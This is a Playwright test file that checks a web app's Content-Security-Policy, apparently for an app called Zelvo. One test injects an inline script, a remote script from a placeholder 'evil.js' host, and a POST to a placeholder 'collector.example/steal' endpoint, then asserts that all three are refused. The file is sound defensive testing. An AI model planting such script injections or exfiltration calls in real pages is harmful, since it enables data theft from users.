import { expect, test, type Page } from '@playwright/test';
import { agencyServerPerFile, stack, startSignedIn } from './support/agency';

const server = agencyServerPerFile();

/** Records every Content-Security-Policy violation of the app's page. */
async function recordViolations(page: Page) {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
}
const violations = (page: Page) => page.evaluate(() => (window as unknown as { violations: string[] }).violations);

test('the app signs in, lists the jobs and opens the menu under its policy without one violation', async ({ page }) => {
  await recordViolations(page);
  await startSignedIn(page, server, '/joblist');
  await page.evaluate(() => window.zelvoTest!.pushNamedAndRemoveUntil('/joblist'));
  await expect.poll(() => stack(page)).toBe('/joblist');
  await expect(page.locator('[data-route="/joblist"] img').first()).toBeVisible();
  await page.evaluate(() => window.zelvoTest!.pushNamedAndRemoveUntil('/menu'));
  await expect.poll(() => stack(page)).toBe('/menu');
  expect(await violations(page)).toEqual([]);
});

test('an inline script, a script from elsewhere and a call to another host are refused', async ({ page }) => {
  await recordViolations(page);
  await startSignedIn(page, server, '/joblist');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self';");

  const outcome = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true;';
    document.head.append(inline);
    const remote = document.createElement('script');
    remote.src = 'https://scripts.example/evil.js';
    document.head.append(remote);
    let fetched = 'sent';
    try {
      await fetch('https://collector.example/steal', { method: 'POST', body: 'x' });
    } catch (error) {
      fetched = (error as Error).name;
    }
    return { inlineRan: (window as unknown as { inlineRan?: boolean }).inlineRan ?? false, fetched };
  });
  expect(outcome).toEqual({ inlineRan: false, fetched: 'TypeError' });
  // An allowed inline script would have run as it was added; the reports of the refusals come after.
  await expect
    .poll(async () => (await violations(page)).map((v) => v.split(' ')[0]).sort())
    .toEqual(['connect-src', 'script-src-elem', 'script-src-elem']);
});
